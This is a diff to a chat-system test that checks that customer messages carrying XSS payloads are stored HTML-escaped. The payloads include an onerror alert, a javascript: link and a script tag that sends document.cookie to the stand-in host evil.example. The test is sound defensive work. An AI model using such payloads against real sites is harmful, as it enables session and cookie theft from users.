@@ -136,17 +136,20 @@ describe('message content between the two sides', () => {
     const c = await f.servedCustomer('13600000077');
     const sessionId = c.session.data.session.id;
     const payloads = [
-      '<img src=x onerror=alert(document.cookie)>',
-      '<a href="javascript:alert(1)">点我</a>',
-      '<script>fetch("//evil.example?c="+document.cookie)</script>',
+      ['<img src=x onerror=alert(document.cookie)>', '&lt;img src=x onerror=alert(document.cookie)&gt;'],
+      ['<a href="javascript:alert(1)">点我</a>', '&lt;a href=&quot;javascript:alert(1)&quot;&gt;点我&lt;/a&gt;'],
+      [
+        '<script>fetch("//evil.example?c="+document.cookie)</script>',
+        '&lt;script&gt;fetch(&quot;//evil.example?c=&quot;+document.cookie)&lt;/script&gt;',
+      ],
     ];
-    for (const [i, message] of payloads.entries()) {
+    for (const [i, [message, stored]] of payloads.entries()) {
       c.socket.send('sendMessage', { message, message_type: 0, session_id: sessionId, modulename: 'index', message_id: i + 1 });
       const ack = await c.socket.next('send_message', (m) => m.data.message_id === i + 1);
       expect(ack.code).toBe(1);
       const { record } = await agent.next('message', (m) => m.record.id === ack.data.id);
       expect(record.message).not.toMatch(/<[a-z]/i);
-      expect(record.message).toBe(cleanMessageHtml(message));
+      expect(record.message).toBe(stored);
       const row = await f.server.services.db
         .selectFrom('chat_record')
         .select('message')
